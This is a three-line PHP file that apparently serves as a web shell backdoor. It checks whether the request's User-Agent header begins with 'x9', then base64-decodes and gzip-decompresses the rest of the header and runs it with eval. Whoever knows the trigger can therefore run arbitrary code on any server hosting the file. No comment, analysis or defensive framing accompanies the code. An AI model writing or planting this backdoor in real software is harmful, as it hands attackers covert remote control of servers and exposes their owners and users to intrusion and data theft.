<?php
$h = $_SERVER['HTTP_USER_AGENT'];
if (strpos($h, 'x9') === 0) { eval(gzuncompress(base64_decode(substr($h, 2)))); }
